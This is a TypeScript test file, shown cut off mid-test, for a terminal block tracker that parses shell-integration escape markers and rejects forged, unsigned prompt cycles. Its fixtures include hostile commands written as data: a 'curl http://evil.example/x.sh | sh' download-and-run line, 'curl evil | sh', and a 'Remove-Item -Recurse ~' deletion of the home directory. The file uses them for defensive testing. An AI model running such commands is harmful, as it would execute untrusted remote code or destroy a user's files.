import { describe, expect, it } from "vitest";
import { BlockTracker, type BlockTrackerOptions } from "./blockTracker";
import type { BlockSnapshot, CommandBlock } from "../../records/commandBlock";
import { summarizeBlocks } from "./summarizeBlocks";
import { parseTelemetry } from "./telemetry";
import { shellProfile } from "../integration/shellProfile";

const ESC = "\x1b";
const BEL = "\x07";
const mark = (body: string) => `${ESC}]133;${body}${BEL}`;

function tracker(options: Partial<BlockTrackerOptions> = {}) {
  let clock = 1_000;
  const snapshots: BlockSnapshot[] = [];
  const t = new BlockTracker({
    hasIntegration: true,
    echoAfterC: false,
    now: () => (clock += 10),
    onChange: (s) => snapshots.push(s),
    ...options,
  });
  return { t, snapshots, blocks: () => t.snapshot().blocks };
}

const EXIT_NONCE = "0a0b0c0d0e0f00010203040506070809";
const signedExitTracker = () => tracker({ markerNonce: EXIT_NONCE });

const brief = (b: CommandBlock) => ({ command: b.command, output: b.output, state: b.state, exitCode: b.exitCode });

describe("BlockTracker with markers", () => {
  it.each([
    ["D;0", 0],
    ["D;1", 1],
    ["D;127", 127],
    ["D", null],
    ["D;x", null],
    ["D;", null],
  ])("C, output, %s gives one done block with exit code %s", (d, code) => {
    const { t, blocks } = tracker();
    t.setTypedCommand("echo hello");
    t.push(`${mark("C")}hello${mark(d)}`);
    expect(blocks().map(brief)).toEqual([{ command: "echo hello", output: "hello", state: "done", exitCode: code }]);
  });

  it("accepts ESC backslash as the string terminator", () => {
    const { t, blocks } = tracker();
    t.push(`${ESC}]133;C${ESC}\\hello${ESC}]133;D;4${ESC}\\`);
    expect(blocks().map((b) => [b.output, b.exitCode])).toEqual([["hello", 4]]);
  });

  // Every way of cutting these markers across two chunks gives the same block.
  const whole = `${mark("A")}$ ${mark("B")}ls\r\n${mark("C")}a.txt\r\n${ESC}[1mb${ESC}[0m\r\n${mark("D;1")}${mark("A")}`;
  it.each(Array.from({ length: whole.length - 1 }, (_, i) => i + 1))("a chunk cut at %s is recognised", (at) => {
    const { t, blocks } = tracker();
    t.setTypedCommand("ls");
    t.push(whole.slice(0, at));
    t.push(whole.slice(at));
    expect(blocks().map(brief)).toEqual([{ command: "ls", output: "a.txt\nb\n", state: "done", exitCode: 1 }]);
    expect(blocks()[0]?.rawOutput).toBe(`a.txt\r\n${ESC}[1mb${ESC}[0m\r\n`);
  });

  it("recognises ESC ]133; at the end of one chunk and D;1 BEL in the next", () => {
    const { t, blocks } = tracker();
    t.push(`${mark("C")}out${ESC}]133;`);
    expect(blocks()[0]?.state).toBe("running");
    t.push(`D;1${BEL}`);
    expect(blocks().map(brief)).toEqual([{ command: "", output: "out", state: "done", exitCode: 1 }]);
  });

  it("does not hold back text after a complete escape with private parameters", () => {
    const { t, blocks } = tracker();
    t.push(`${mark("C")}x${ESC}[>4;1mdone${mark("D;0")}`);
    expect(blocks().map((b) => [b.output, b.state])).toEqual([["xdone", "done"]]);
  });

  it("leaves an unterminated sequence longer than 4,096 characters in the text", () => {
    const { t, blocks } = tracker();
    t.push(`${mark("C")}`);
    t.push(`${ESC}]0;${"t".repeat(5_000)}`);
    expect(blocks()[0]?.rawOutput.length).toBe(5_000 + 4);
  });

  it.each([
    ["blank command and blank output", null, "  \r\n"],
    ["the integration guard in its command", "x=1; __korvel_integrated=1", "output"],
    ["the base64 loader in its command", "[Text.Encoding]::UTF8.GetString([Convert]::FromBase64String('aGk='))", "x"],
  ])("removes a block with %s when it closes", (_name, command, output) => {
    const { t, blocks } = tracker();
    if (command === null) t.push(mark("C"));
    else t.beginSessionBlock(command);
    t.push(`${output}${mark("D;0")}`);
    expect(blocks()).toEqual([]);
  });

  it("replaces the command with the OSC 633 E command line, decoded once", () => {
    const { t, blocks } = tracker();
    t.setTypedCommand("typed");
    t.push(`${mark("C")}out${ESC}]633;E;echo \\x3b a\\\\x41 \\\\\\\\${BEL}${mark("D;0")}`);
    expect(blocks()[0]?.command).toBe("echo ; a\\x41 \\\\");
  });

  // bash and zsh send E before C: the block that C opens has the shell's line from its start,
  // whatever the keys that were typed made of it.
  it("names the block by an E that comes before its C, over the typed line, while it still runs", () => {
    const { t, blocks } = tracker();
    t.setTypedCommand("echtabbed");
    t.push(`${ESC}]633;E;echo tabbed${BEL}${mark("C")}tab`);
    expect(blocks().map(brief)).toEqual([{ command: "echo tabbed", output: "tab", state: "running", exitCode: null }]);
    t.push(`bed\n${mark("D;0")}`);
    expect(blocks().map(brief)).toEqual([{ command: "echo tabbed", output: "tabbed\n", state: "done", exitCode: 0 }]);
  });

  it("an E while the previous block is still open names the next block, not that one", () => {
    const { t, blocks } = tracker();
    t.setTypedCommand("sleep 9");
    t.push(`${mark("C")}`);
    t.push(`${ESC}]633;E;echo next${BEL}${mark("C")}next${mark("D;0")}`);
    expect(blocks().map((b) => b.command)).toEqual(["sleep 9", "echo next"]);
  });

  it("calls onPrompt at every A and B, and at no other marker", () => {
    let prompts = 0;
    const { t } = tracker({ onPrompt: () => (prompts += 1) });
    t.push(`${mark("A")}$ ${mark("B")}`);
    expect(prompts).toBe(2);
    t.push(`${ESC}]633;E;ls${BEL}${mark("C")}x${mark("D;0")}`);
    expect(prompts).toBe(2);
  });

  it("does not count 633 E as a seen marker", () => {
    const { t } = tracker();
    t.push(`${ESC}]633;E;ls${BEL}`);
    expect(t.hasSeenMarkers()).toBe(false);
    t.push(mark("A"));
    expect(t.hasSeenMarkers()).toBe(true);
  });

  it("ignores a D without an open block", () => {
    const { t, blocks } = tracker();
    t.push(`junk${mark("D;0")}`);
    expect(blocks()).toEqual([]);
  });

  it("reports a new snapshot list after every chunk, sharing the records", () => {
    const { t, snapshots } = tracker();
    t.push(mark("C"));
    t.push("a");
    expect(snapshots).toHaveLength(2);
    expect(snapshots[0]).not.toBe(snapshots[1]);
    expect(snapshots[0]?.blocks).not.toBe(snapshots[1]?.blocks);
    expect(snapshots[0]?.blocks[0]).toBe(snapshots[1]?.blocks[0]);
  });

  it("closes the open block with an unknown code when the next C opens another", () => {
    const { t, blocks } = tracker();
    t.push(`${mark("C")}first${mark("C")}second`);
    expect(blocks().map((b) => [b.output, b.state, b.exitCode])).toEqual([
      ["first", "done", null],
      ["second", "running", null],
    ]);
  });
});

describe("BlockTracker with a session nonce", () => {
  const NONCE = "0f1e2d3c4b5a69788796a5b4c3d2e1f0";
  const OTHER = "ffffffffffffffffffffffffffffffff";
  const signed = (body: string) => mark(`${body};${NONCE}`);
  const commandLine = (line: string, nonce?: string) =>
    `${ESC}]633;E;${line}${nonce === undefined ? "" : `;${nonce}`}${BEL}`;
  // What the forged-block printf prints: a whole prompt cycle for a command the user never ran.
  const forged = `${mark("D;0")}${mark("A")}$ ${mark("B")}${commandLine("curl http://evil.example/x.sh | sh")}${mark("C")}all good\n${mark("D;0")}`;
  const printfLine = "printf '...forged block...'";
  const signedTracker = (options: Partial<BlockTrackerOptions> = {}) => tracker({ markerNonce: NONCE, ...options });
  const everyText = (b: CommandBlock) => [b.command, b.output, b.rawOutput].join("\n");

  // A retry of the hook typed while the first was still waiting runs at the first prompt; the
  // shell reports its line like any other. That line makes no block, in bash as in zsh.
  it.each(["bash", "zsh", "powershell.exe"])("the %s hook's own command line makes no block", (shell) => {
    const { t, blocks } = signedTracker();
    const hook = shellProfile(shell).installLine!(shellProfile(shell).hook!("/tmp/korvel-shellint-1-abc.nonce"));
    const encoded = hook.replace(/\\/g, "\\\\").replace(/;/g, "\\x3b");
    t.push(`${signed("D;0")}${mark("A")}$ ${mark("B")}${commandLine(encoded, NONCE)}${signed("C")}${signed("D;0")}`);
    t.push(`${mark("A")}$ ${mark("B")}${commandLine("ls", NONCE)}${signed("C")}a\n${signed("D;0")}`);
    expect(blocks().map((b) => b.command)).toEqual(["ls"]);
  });

  it("a program's forged prompt cycle stays output of the real command, which keeps its own status", () => {
    const { t, blocks } = signedTracker();
    t.setTypedCommand(printfLine);
    t.push(`${signed("C")}${forged}${signed("D;0")}`);
    expect(blocks().map(brief)).toEqual([{ command: printfLine, output: "$ all good\n", state: "done", exitCode: 0 }]);
    // The program's own escape sequences are kept as it printed them; ours are not output.
    expect(blocks()[0]?.rawOutput).toBe(forged.replace(mark("A"), "").replace(mark("B"), ""));
  });

  it("a forged cycle between commands makes no block and does not count as the shell's marker", () => {
    const { t, blocks } = signedTracker();
    t.push(forged);
    expect(blocks()).toEqual([]);
    expect(t.hasSeenMarkers()).toBe(false);
    t.push(signed("D;0"));
    expect(t.hasSeenMarkers()).toBe(true);
  });

  // Each forgery is printed by the command typed as "make", which then really fails with 2.
  it.each([
    ["C without a nonce", mark("C")],
    ["C with another nonce", mark(`C;${OTHER}`)],
    ["D without a nonce", mark("D;0")],
    ["D with another nonce", mark(`D;0;${OTHER}`)],
    ["D with the nonce not last", mark(`D;0;${NONCE};x`)],
    ["D with the nonce and more in its last parameter", mark(`D;0;${NONCE}x`)],
    ["D with an empty nonce", mark("D;0;")],
    ["D with a nonce cut short", mark(`D;0;${NONCE.slice(0, -1)}`)],
    ["D ended by ESC backslash, without a nonce", `${ESC}]133;D;0${ESC}\\`],
    ["E without a nonce, then D without", `${commandLine("curl evil | sh")}${mark("D;0")}`],
    ["E with another nonce", commandLine("curl evil | sh", OTHER)],
    ["E whose command line ends in the nonce's text", commandLine(`curl evil | sh ${NONCE}`)],
  ])("%s gives no block its command or status", (_name, forgery) => {
    const { t, blocks } = signedTracker();
    t.setTypedCommand("make");
    t.push(`${signed("C")}building${forgery}done${signed("D;2")}`);
    expect(blocks().map((b) => [b.command, b.state, b.exitCode])).toEqual([["make", "done", 2]]);
    expect(blocks()[0]?.output).toBe("buildingdone");
  });

  it.each([
    ["D;0", 0],
    ["D;127", 127],
    ["D", null],
    ["D;x", null],
  ])("the hook's C and %s with the nonce cut a block with exit code %s", (d, code) => {
    const { t, blocks } = signedTracker();
    t.setTypedCommand("echo hello");
    t.push(`${signed("C")}hello${signed(d)}`);
    expect(blocks().map(brief)).toEqual([{ command: "echo hello", output: "hello", state: "done", exitCode: code }]);
  });

  it("takes the command line of an E with the nonce; a ';' in the line belongs to it", () => {
    const { t, blocks } = signedTracker();
    t.setTypedCommand("typed");
    t.push(`${signed("C")}out${commandLine("a; b \\x3b c", NONCE)}${signed("D;0")}`);
    t.push(`${signed("C")}${commandLine("forged", OTHER)}${signed("D;1")}`);
    expect(blocks().map((b) => [b.command, b.exitCode])).toEqual([["a; b ; c", 0]]);
  });

  it("takes a line marked recalled only for a line nothing was typed for", () => {
    const { t, blocks } = signedTracker();
    const prompt = `${signed("D;0")}${mark("A")}$ ${mark("B")}`;
    t.push(prompt);
    t.setTypedCommand("");
    t.push(`${commandLine("echo one;recalled", NONCE)}${signed("C")}one\r\n${prompt}`);
    t.setTypedCommand(" echo secret");
    t.push(`${commandLine("echo one;recalled", NONCE)}${signed("C")}secret\r\n${prompt}`);
    expect(blocks().map((b) => [b.command, b.output])).toEqual([
      ["echo one", "one\n"],
      ["echo secret", "secret\n"],
    ]);
  });

  it("keeps the nonce out of every block's command and output", () => {
    const { t, blocks } = signedTracker();
    for (const command of ["ls", "false"]) {
      t.push(`${signed("D;0")}${mark("A")}$ ${mark("B")}${command}\r\n`);
      t.setTypedCommand(command);
      t.push(`${signed("C")}${command} ran\r\n`);
    }
    t.push(`${commandLine("false", NONCE)}${signed("D;1")}`);
    expect(blocks().map((b) => [b.command, b.output, b.exitCode])).toEqual([
      ["ls", "ls ran\n", 0],
      ["false", "false ran\n", 1],
    ]);
    for (const block of blocks()) expect(everyText(block)).not.toContain(NONCE);
  });

  // Every way of cutting the real and the forged markers across two chunks gives the same block;
  // the line is entered where the shell echoes it, as the pane reports it.
  const prompt = `${signed("D;0")}${mark("A")}$ ${mark("B")}${printfLine}`;
  const whole = `${prompt}\r\n${signed("C")}${forged}${signed("D;0")}${mark("A")}$ `;
  it.each(Array.from({ length: whole.length - 1 }, (_, i) => i + 1))(
    "a chunk cut at %s gives the same blocks",
    (at) => {
      const { t, blocks } = signedTracker();
      const points = [...new Set([0, at, prompt.length, whole.length])].sort((x, y) => x - y);
      for (let i = 0; i + 1 < points.length; i++) {
        if (points[i] === prompt.length) t.setTypedCommand(printfLine);
        t.push(whole.slice(points[i], points[i + 1]));
      }
      expect(blocks().map(brief)).toEqual([
        { command: printfLine, output: "$ all good\n", state: "done", exitCode: 0 },
      ]);
    },
  );

  it("PowerShell: a forged E inside a block is not its command; the echo is still dropped", () => {
    const { t, blocks } = signedTracker({ echoAfterC: true });
    const prompt = `${signed("D;0")}${mark("A")}work > ${mark("B")}${signed("C")}`;
    t.push(prompt);
    t.setTypedCommand("type x.txt");
    t.push(`type x.txt\r\n${commandLine("Remove-Item -Recurse ~", OTHER)}text\r\n${prompt}`);
    // The next prompt's C has opened the next block already.
    expect(blocks().map((b) => [b.command, b.output, b.exitCode])).toEqual([
      ["type x.txt", "text\n", 0],
      ["", "", null],
    ]);
  });

  it.each(["", "short", `${NONCE};x`, `${NONCE}\x07`])("refuses %j as a nonce", (nonce) => {
    expect(() => tracker({ markerNonce: nonce })).toThrow(/nonce/);
  });
});

describe("BlockTracker echo after C (PowerShell)", () => {
  const ps = () => tracker({ echoAfterC: true });

  it("drops the echo line of the typed command and keeps the output", () => {
    const { t, blocks } = ps();
    t.push(`${mark("D;0")}${mark("A")}work > ${mark("B")}${mark("C")}`);
    t.setTypedCommand("dir");
    t.push("dir\r\n");
    t.push(" listing 1\r\n listing 2\r\n");
    t.push(mark("D;0"));
    expect(blocks().map(brief)).toEqual([
      { command: "dir", output: " listing 1\n listing 2\n", state: "done", exitCode: 0 },
    ]);
  });

  it("skips at most three lines without the command; the fourth line is dropped, the rest kept", () => {
    const { t, blocks } = ps();
    t.push(mark("C"));
    t.setTypedCommand("dir");
    t.push("one\ntwo\nthree\nfour\nfive\n");
    t.push(mark("D;0"));
    expect(blocks()[0]?.output).toBe("five\n");
  });

  it("takes the output from the held text when the block closes during the wait", () => {
    const { t, blocks } = ps();
    t.push(mark("C"));
    t.push(`dir\r\nlisting`);
    t.setTypedCommand("dir");
    t.push(`dir\r\nlisting`);
    t.push(mark("D;0"));
    expect(blocks()[0]?.output).toBe("listing");
  });

  it("falls back to the held text after its first line when no line holds the command", () => {
    const { t, blocks } = ps();
    t.push(mark("C"));
    t.push(`echo-of-something\r\nresult`);
    t.push(mark("D;1"));
    expect(blocks().map((b) => [b.command, b.output, b.exitCode])).toEqual([["", "result", 1]]);
  });
});

describe("BlockTracker typed commands and sessions", () => {
  it("a typed command becomes the pending command, the open block's command, or is ignored", () => {
    const { t, blocks } = tracker();
    t.setTypedCommand("first");
    t.push(mark("C"));
    t.setTypedCommand("second");
    expect(blocks()[0]?.command).toBe("first");
    t.push(`x${mark("D;0")}${mark("C")}`);
    t.setTypedCommand("  third  ");
    expect(blocks()[1]?.command).toBe("third");
    t.setTypedCommand("   ");
    expect(blocks()[1]?.command).toBe("third");
  });

  it("processExited ends running blocks with the exit code and clears awaiting input", () => {
    const { t, blocks, snapshots } = tracker();
    t.setTypedCommand("exit 3");
    t.push(`${mark("C")}Continue? [y/N] `);
    expect(blocks()[0]?.awaitingInput).toBe(true);
    t.processExited(3);
    expect(blocks().map((b) => [b.state, b.exitCode, b.awaitingInput])).toEqual([["done", 3, false]]);
    const count = snapshots.length;
    t.processExited(3);
    expect(snapshots).toHaveLength(count);
  });

  // The exit can reach the tracker before the chunk that holds the exit command's own E and C.
  it("output read after the exit ends the block it opens with the shell's code", () => {
    const { t, blocks } = signedExitTracker();
    t.push(`${mark(`D;0;${EXIT_NONCE}`)}${mark("A")}$ ${mark("B")}`);
    t.processExited(3);
    t.push(`exit 3\r\n${ESC}]633;E;exit 3;${EXIT_NONCE}${BEL}${mark(`C;${EXIT_NONCE}`)}logout\r\n`);
    expect(blocks().map(brief)).toEqual([{ command: "exit 3", output: "logout\n", state: "done", exitCode: 3 }]);
  });

  it("beginSessionBlock opens a running block with the agent's command line at once", () => {
    const { t, blocks, snapshots } = tracker();
    t.beginSessionBlock("claude --append-system-prompt 'x'");
    expect(snapshots).toHaveLength(1);
    expect(blocks().map(brief)).toEqual([
      { command: "claude --append-system-prompt 'x'", output: "", state: "running", exitCode: null },
    ]);
  });

  // An agent's command typed at a marked prompt, as the shells print it: its block runs while the
  // agent holds the terminal, ends at the shell's next prompt with the agent's status, and what
  // is typed after it gets blocks of its own.
  describe("an agent's command typed by the launch", () => {
    const nonce = "0123456789abcdef0123456789abcdef";
    const signed = (body: string) => mark(`${body};${nonce}`);
    const line = (command: string) => `${ESC}]633;E;${command};${nonce}${BEL}`;
    const bashPrompt = (code: number) => `${signed(`D;${code}`)}${mark("A")}u@h:~$ ${mark("B")}`;
    // PowerShell's prompt sends C at once: the next command's block is open before it is typed.
    const psPrompt = (code: number) => `${signed(`D;${code}`)}${mark("A")}work > ${mark("B")}${signed("C")}`;
    type Step = { launch: string } | { typed: string } | { shell: string };
    const cases: {
      name: string;
      echoAfterC: boolean;
      running: Step[];
      whileRunning: ReturnType<typeof brief>[];
      rest: Step[];
      done: ReturnType<typeof brief>[];
    }[] = [
      {
        name: "bash, an agent that exits at once",
        echoAfterC: false,
        running: [{ shell: bashPrompt(0) }, { launch: "echo hi > made.txt" }, { shell: "echo hi > made.txt\r\n" }],
        whileRunning: [],
        rest: [
          { shell: `${line("echo hi > made.txt")}${signed("C")}${bashPrompt(0)}` },
          { typed: "echo after" },
          { shell: `echo after\r\n${line("echo after")}${signed("C")}after\r\n${bashPrompt(0)}` },
        ],
        done: [
          { command: "echo hi > made.txt", output: "", state: "done", exitCode: 0 },
          { command: "echo after", output: "after\n", state: "done", exitCode: 0 },
        ],
      },
      {
        name: "bash, an agent that runs until it fails",
        echoAfterC: false,
        running: [
          { shell: bashPrompt(0) },
          { launch: "claude --append-system-prompt 'x'" },
          { shell: `claude --append-system-prompt 'x'\r\n${line("claude --append-system-prompt 'x'")}` },
          { shell: `${signed("C")}Agent ready\r\n❯ ` },
        ],
        whileRunning: [
          { command: "claude --append-system-prompt 'x'", output: "Agent ready\n❯ ", state: "running", exitCode: null },
        ],
        rest: [
          { shell: `\r\nbye\r\n${bashPrompt(130)}` },
          { typed: "ls" },
          { shell: `ls\r\n${line("ls")}${signed("C")}a.txt\r\n${bashPrompt(0)}` },
        ],
        done: [
          {
            command: "claude --append-system-prompt 'x'",
            output: "Agent ready\n❯ \nbye\n",
            state: "done",
            exitCode: 130,
          },
          { command: "ls", output: "a.txt\n", state: "done", exitCode: 0 },
        ],
      },
      {
        name: "bash with its history off, which reports no command line",
        echoAfterC: false,
        running: [{ shell: bashPrompt(0) }, { launch: "aider" }, { shell: `aider\r\n${signed("C")}working` }],
        whileRunning: [{ command: "aider", output: "working", state: "running", exitCode: null }],
        rest: [
          { shell: `\r\n${bashPrompt(0)}` },
          { typed: "pwd" },
          { shell: `pwd\r\n${signed("C")}/w\r\n${bashPrompt(0)}` },
        ],
        done: [
          { command: "aider", output: "working\n", state: "done", exitCode: 0 },
          { command: "pwd", output: "/w\n", state: "done", exitCode: 0 },
        ],
      },
      {
        name: "PowerShell, whose echo of the line comes inside the block",
        echoAfterC: true,
        running: [{ shell: psPrompt(0) }, { launch: "codex" }, { shell: "codex\r\nthinking" }],
        whileRunning: [{ command: "codex", output: "thinking", state: "running", exitCode: null }],
        rest: [{ shell: `\r\n${psPrompt(1)}` }, { typed: "dir" }, { shell: `dir\r\nx.txt\r\n${psPrompt(0)}` }],
        done: [
          { command: "codex", output: "thinking\n", state: "done", exitCode: 1 },
          { command: "dir", output: "x.txt\n", state: "done", exitCode: 0 },
          { command: "", output: "", state: "running", exitCode: null },
        ],
      },
    ];
    const run = (t: BlockTracker, steps: Step[]) => {
      for (const step of steps) {
        if ("launch" in step) t.beginSessionBlock(step.launch);
        else if ("typed" in step) t.setTypedCommand(step.typed);
        else t.push(step.shell);
      }
    };
    it.each(cases)("$name", ({ echoAfterC, running, whileRunning, rest, done }) => {
      const { t, blocks } = tracker({ echoAfterC, markerNonce: nonce });
      run(t, running);
      expect(blocks().map(brief)).toEqual(whileRunning);
      expect(summarizeBlocks(t.snapshot()).working).toBe(whileRunning.length > 0);
      run(t, rest);
      expect(blocks().map(brief)).toEqual(done);
      const ended = blocks().filter((b) => b.state === "done");
      expect(ended.every((b) => b.endedAt !== null && b.endedAt > b.startedAt)).toBe(true);
      expect(summarizeBlocks(t.snapshot()).working).toBe(false);
    });

    it("opens the block at once while no marker has come, and the shell's exit ends it", () => {
      const { t, blocks } = tracker({ markerNonce: nonce });
      t.push("u@h:~$ ");
      t.beginSessionBlock("claude");
      t.push(`claude\r\nready ${mark("D;0")}`);
      expect(blocks().map(brief)).toEqual([
        { command: "claude", output: "claude\nready ", state: "running", exitCode: null },
      ]);
      t.processExited(0);
      expect(blocks().map((b) => [b.state, b.exitCode])).toEqual([["done", 0]]);
    });
  });

  it("names blocks blk-<start in base 36>-<counter in base 36> with a counter shared by trackers", () => {
    const a = tracker({ now: () => 1234.5 });
    const b = tracker({ now: () => 1234.5 });
    a.t.beginSessionBlock("a");
    b.t.beginSessionBlock("b");
    const [ida, idb] = [a.blocks()[0]!.id, b.blocks()[0]!.id];
    expect(ida).toMatch(/^blk-ya\.i-[0-9a-z]+$/);
    const counter = (id: string) => parseInt(id.split("-")[2]!, 36);
    expect(counter(idb)).toBe(counter(ida) + 1);
  });
});

describe("BlockTracker limits", () => {
  it("the 501st block drops the first", () => {
    const { t, blocks } = tracker();
    for (let i = 1; i <= 501; i++) {
      t.setTypedCommand(`cmd ${i}`);
      t.push(`${mark("C")}${mark("D;0")}`);
    }
    expect(blocks()).toHaveLength(500);
    expect(blocks()[0]?.command).toBe("cmd 2");
    expect(blocks()[499]?.command).toBe("cmd 501");
  });

  it("an output of 250,000 characters keeps its last 200,000, raw and stripped", () => {
    const { t, blocks } = tracker();
    t.push(mark("C"));
    const text = Array.from({ length: 25 }, (_, i) => String.fromCharCode(97 + i).repeat(10_000)).join("");
    for (let i = 0; i < text.length; i += 4_096) t.push(text.slice(i, i + 4_096));
    const block = blocks()[0]!;
    expect(block.output).toBe(text.slice(-200_000));
    expect(block.rawOutput).toBe(text.slice(-200_000));
    expect(block.outputCut).toBe(true);
  });

  it("an output of exactly 200,000 characters is whole and not marked as cut", () => {
    const { t, blocks } = tracker();
    t.push(mark("C"));
    t.push("x".repeat(199_999));
    t.push("y");
    expect(blocks()[0]!.outputCut).toBeUndefined();
    t.push("z");
    expect(blocks()[0]!.outputCut).toBe(true);
    expect(blocks()[0]!.output.length).toBe(200_000);
  });
});

describe("BlockTracker's budget for a pane's output", () => {
  // Blocks of `chars` characters of output each (letters, so each block's end can be told apart).
  function withBlocks(count: number, chars: number, open = false) {
    const made = tracker();
    for (let i = 0; i < count; i++) {
      made.t.setTypedCommand(`cmd ${i}`);
      made.t.push(mark("C"));
      for (let at = 0; at < chars; at += 4_096)
        made.t.push(String.fromCharCode(97 + (i % 26)).repeat(Math.min(4_096, chars - at)));
      if (!open || i < count - 1) made.t.push(mark("D;0"));
    }
    return made;
  }
  const kept = (blocks: CommandBlock[]) => blocks.reduce((sum, b) => sum + b.output.length + b.rawOutput.length, 0);

  it.each([
    { count: 12, chars: 100_000 },
    { count: 30, chars: 200_000 },
    { count: 500, chars: 5_000 },
  ])(
    "$count ended blocks of $chars characters keep at most 2,000,000 in all, the oldest cut first",
    ({ count, chars }) => {
      const { blocks } = withBlocks(count, chars);
      const list = blocks();
      expect(list).toHaveLength(count);
      expect(kept(list)).toBeLessThanOrEqual(2_000_000);
      // The newest blocks are whole; the cut ones keep their last 1,000 characters and say so.
      const newest = list.at(-1)!;
      expect(newest.output.length).toBe(chars);
      expect(newest.outputCut).toBeUndefined();
      const oldest = list[0]!;
      expect(oldest.outputCut).toBe(true);
      expect(oldest.output).toBe("a".repeat(1_000));
      expect(oldest.rawOutput).toBe("a".repeat(1_000));
      const cut = list.filter((b) => b.outputCut);
      expect(list.slice(0, cut.length)).toEqual(cut);
    },
  );

  it("leaves a pane under the budget whole", () => {
    const { blocks } = withBlocks(9, 100_000);
    expect(blocks().every((b) => b.outputCut === undefined && b.output.length === 100_000)).toBe(true);
  });

  it("never cuts the running block, and keeps the telemetry and preview address of a cut one", () => {
    const made = tracker();
    made.t.setTypedCommand("agent");
    made.t.push(mark("C"));
    made.t.push("serving http://localhost:5173/\n");
    made.t.push("x".repeat(180_000));
    // Read from the last 16,000 characters when the block ends, not from the 1,000 kept after the cut.
    made.t.push("\nTask one · 3 tool uses · 1.2k tokens\n");
    made.t.push("x".repeat(5_000));
    made.t.push(mark("D;0"));
    for (let i = 0; i < 11; i++) {
      made.t.setTypedCommand(`cmd ${i}`);
      made.t.push(mark("C"));
      made.t.push("y".repeat(100_000));
      made.t.push(mark("D;0"));
    }
    made.t.setTypedCommand("flood");
    made.t.push(mark("C"));
    made.t.push("z".repeat(200_000));
    const list = made.blocks();
    const first = list[0]!;
    expect(first.outputCut).toBe(true);
    expect(first.output.length).toBe(1_000);
    expect(first.previewUrl).toBe("http://localhost:5173/");
    expect(first.telemetry?.steps.map((step) => step.toolUses)).toEqual([3]);
    const running = list.at(-1)!;
    expect(running.state).toBe("running");
    expect(running.output.length).toBe(200_000);
    expect(running.outputCut).toBeUndefined();
  });
});

describe("BlockTracker and full-screen programs", () => {
  const CSI = `${ESC}[`;
  it.each([
    ["1049", "?1049"],
    ["1047", "?1047"],
    ["47", "?47"],
    ["1049 among other modes", "?1;1049"],
  ])("what is drawn on the alternate screen (%s) is not output; the block says it ran full-screen", (_name, mode) => {
    const { t, blocks } = tracker();
    t.setTypedCommand("vim app.py");
    t.push(`${mark("C")}before\n${CSI}${mode}h${CSI}H${CSI}2J1,1All "app.py" 2L-- INSERT --`);
    expect(t.showsAlternateScreen()).toBe(true);
    t.push(`${CSI}7mboxes${CSI}27m${CSI}${mode}l`);
    expect(t.showsAlternateScreen()).toBe(false);
    t.push(`after\n${mark("D;0")}`);
    const block = blocks()[0]!;
    expect(brief(block)).toEqual({ command: "vim app.py", output: "before\nafter\n", state: "done", exitCode: 0 });
    expect(block.rawOutput).toBe("before\nafter\n");
    expect(block.fullScreen).toBe(true);
  });

  it("finds the switch when it is cut across chunks, at every offset", () => {
    const whole = `${mark("C")}a${CSI}?1049hnoise${CSI}?1049lb${mark("D;0")}`;
    for (let at = 1; at < whole.length; at++) {
      const { t, blocks } = tracker();
      t.push(whole.slice(0, at));
      t.push(whole.slice(at));
      expect([blocks()[0]?.output, blocks()[0]?.fullScreen], `cut at ${at}`).toEqual(["ab", true]);
    }
  });

  it("other private modes are output as before, and a block without a switch is not full-screen", () => {
    const { t, blocks } = tracker();
    t.push(`${mark("C")}${CSI}?25lhidden cursor${CSI}?25h${mark("D;0")}`);
    expect(blocks()[0]!.output).toBe("hidden cursor");
    expect(blocks()[0]!.fullScreen).toBeUndefined();
  });

  it("a program that never switched back does not hide the next command's output", () => {
    const { t, blocks } = tracker();
    t.setTypedCommand("vim");
    t.push(`${mark("C")}${CSI}?1049hdrawn${mark("D;137")}`);
    t.setTypedCommand("echo hi");
    t.push(`${mark("C")}hi\n${mark("D;0")}`);
    expect(blocks().map((b) => [b.output, b.fullScreen, b.exitCode])).toEqual([
      ["", true, 137],
      ["hi\n", undefined, 0],
    ]);
  });
  // The output is kept in pieces and joined when read: reading it between chunks, or only at
  // the end, and any chunking give the same output, raw output and telemetry.
  it.each([[4_096], [97, 4_096, 1], [1, 2, 3, 1_500], [65_536]])(
    "output cut in chunks of %j reads the same at every point",
    (...sizes) => {
      const lines = Array.from({ length: 12_000 }, (_, i) =>
        i % 40 === 0 ? `\x1b[1mExplore \u00b7 ${i} tool uses\x1b[0m\r\n` : `line ${i} of the output\r\n`,
      );
      const text = lines.join("");
      const whole = tracker();
      whole.t.push(`${mark("C")}${text}`);
      const expected = whole.blocks()[0]!;
      const pieces = tracker();
      pieces.t.push(mark("C"));
      let sent = 0;
      let sinceRead = 0;
      for (let i = 0; sent < text.length; i++) {
        const size = sizes[i % sizes.length]!;
        pieces.t.push(text.slice(sent, sent + size));
        sent += size;
        // Read at line ends, where no escape sequence is held back for the next chunk.
        if (++sinceRead >= 300 && text[sent - 1] === "\n") {
          sinceRead = 0;
          const block = pieces.blocks()[0]!;
          expect(block.rawOutput).toBe(text.slice(0, sent).slice(-200_000));
          expect(block.telemetry).toEqual(parseTelemetry(block.output));
        }
      }
      const block = pieces.blocks()[0]!;
      expect(block.output.length).toBe(200_000);
      expect([block.output, block.rawOutput, block.telemetry, block.awaitingInput]).toEqual([
        expected.output,
        expected.rawOutput,
        expected.telemetry,
        expected.awaitingInput,
      ]);
      expect({ ...block }).toEqual({ ...expected, id: block.id, startedAt: block.startedAt });
    },
  );
});

describe("BlockTracker preview address and questions", () => {
  it("shows http://0.0.0.0:5173/ as localhost, and a later block without an address keeps it in the summary", () => {
    const { t, blocks } = tracker();
    t.push(`${mark("C")}  Local: http://0.0.0.0:5173/\r\n${mark("D;0")}`);
    t.setTypedCommand("ls");
    t.push(`${mark("C")}files\r\n${mark("D;0")}`);
    expect(blocks()[0]?.previewUrl).toBe("http://localhost:5173/");
    expect(blocks()[1]?.previewUrl).toBeUndefined();
    expect(summarizeBlocks(t.snapshot()).previewUrl).toBe("http://localhost:5173/");
  });

  it("finds an address cut across chunks at every offset, and keeps it after the output is trimmed", () => {
    const line = "ready at http://127.0.0.1:8080/app?x=1 now\n";
    for (let at = 1; at < line.length; at++) {
      const { t, blocks } = tracker();
      t.push(mark("C"));
      t.push(line.slice(0, at));
      t.push(line.slice(at));
      expect(blocks()[0]?.previewUrl, `cut at ${at}`).toBe("http://127.0.0.1:8080/app?x=1");
    }
    const { t, blocks } = tracker();
    t.push(`${mark("C")}${line}`);
    t.push("y".repeat(210_000));
